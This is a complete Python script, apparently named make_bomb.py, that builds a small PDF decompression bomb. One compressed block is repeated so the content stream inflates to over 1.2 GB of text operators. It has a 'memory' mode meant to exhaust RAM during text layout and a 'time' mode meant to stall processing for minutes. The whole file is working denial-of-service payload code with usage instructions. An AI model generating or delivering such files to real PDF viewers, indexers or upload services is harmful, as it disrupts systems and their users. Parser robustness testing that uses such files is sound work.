#!/usr/bin/env python3
"""Writes a one-page PDF whose Flate content stream inflates to over 1.2 GB of text operators.
"memory": one glyph drawn at one spot again and again, which a text layout keeps every copy of
(gigabytes). "time": glyphs drawn one after another off the page, which take minutes to go
through in little memory. The file is 2 or 3 MB: each megabyte of operators compresses alone (a
full flush resets the compressor), so one compressed block is written a thousand times.
Usage: make_bomb.py memory|time OUT.pdf"""
import sys
import zlib

INFLATED = 1_200_000_000
OPERATORS = {"memory": b"1 0 0 1 300 400 Tm (x) Tj\n", "time": b"(x) Tj\n"}


def content_stream(operator):
    chunk = operator * ((1 << 20) // len(operator))
    z = zlib.compressobj(9)
    head = z.compress(b"BT /F1 12 Tf\n") + z.flush(zlib.Z_FULL_FLUSH)
    block = z.compress(chunk) + z.flush(zlib.Z_FULL_FLUSH)
    return head + block * (INFLATED // len(chunk) + 1) + z.compress(b"ET\n") + z.flush()


def main(kind, path):
    data = content_stream(OPERATORS[kind])
    objects = [
        b"<< /Type /Catalog /Pages 2 0 R >>",
        b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R"
        b" /Resources << /Font << /F1 5 0 R >> >> >>",
        b"<< /Length %d /Filter /FlateDecode >>\nstream\n" % len(data) + data + b"\nendstream",
        b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    ]
    out = bytearray(b"%PDF-1.4\n")
    offsets = []
    for number, body in enumerate(objects, 1):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % number + body + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    for offset in offsets:
        out += b"%010d 00000 n \n" % offset
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (
        len(objects) + 1, xref)
    with open(path, "wb") as f:
        f.write(out)


if __name__ == "__main__":
    main(sys.argv[1], sys.argv[2])
